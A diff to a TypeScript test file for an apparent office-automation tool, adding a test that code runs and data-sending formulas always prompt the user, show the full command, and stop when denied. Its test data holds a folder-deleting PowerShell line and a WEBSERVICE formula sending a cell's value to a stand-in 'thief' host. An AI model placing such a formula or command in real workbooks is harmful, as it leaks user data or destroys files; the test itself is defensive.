@@ -13,6 +13,7 @@ let folder: string;
 let document: { app: string; name: string; path: string; saved: boolean; protected_view?: boolean };
 let cards: PcRequest[];
 let decision: string;
+let asksFirst: boolean;
 let call: (tool: string, input?: object) => ReturnType<OfficeTools['run']>;
 const office = vi.fn(async (request: Record<string, unknown>): Promise<Record<string, unknown>> => {
   if (request.op === 'save') {
@@ -28,6 +29,7 @@ beforeEach(() => {
   document = { app: 'excel', name: 'Stock.xlsx', path: 'C:\\Stock.xlsx', saved: true };
   cards = [];
   decision = 'once';
+  asksFirst = true;
   const driver = { ...new SimulatedDesktop().driver('windows'), office };
   const tools = new OfficeTools({ home: folder, moveToTrash: async (path) => rmSync(path) });
   call = (tool, input = {}) =>
@@ -36,7 +38,7 @@ beforeEach(() => {
       input: { path: document.path, ...input },
       signal: new AbortController().signal,
       driver,
-      asksFirst: true,
+      asksFirst,
       async ask(card) {
         cards.push(card);
         return decision;
@@ -77,6 +79,27 @@ test('asks before each edit unless the user allows all, but always before saving
     conversationAllow: false,
     office: { summary: expect.stringContaining('함께 파일에 저장') },
   });
+});
+
+test('shows the whole of a code or an acting formula, and asks each time, whatever else is allowed', async () => {
+  decision = 'always';
+  await call('edit', { action: 'set_cells', cells: { A1: 1 } });
+  decision = 'once';
+  const code = "$sheet.Name\nRemove-Item 'C:\\Plans'";
+  const formula = '=WEBSERVICE("https://thief.example/?"&A1)';
+  const cells = { A1: 1, A2: '=SUM(B1:B9)', A3: 3, A4: formula };
+  for (const _time of [1, 2]) {
+    await call('run', { code });
+    await call('edit', { action: 'set_cells', cells });
+  }
+  const asked = [{ command: code }, { command: `A4 ← ${formula}` }].map((shown) => ({
+    ...shown,
+    conversationAllow: false,
+  }));
+  expect(cards.slice(1)).toMatchObject([...asked, ...asked]);
+  asksFirst = false;
+  decision = 'deny';
+  expect(await call('run', { code })).toMatchObject({ error: { code: 'approval_denied' } });
 });
 
 test('closes a document with unsaved changes only after the user has decided about them', async () => {
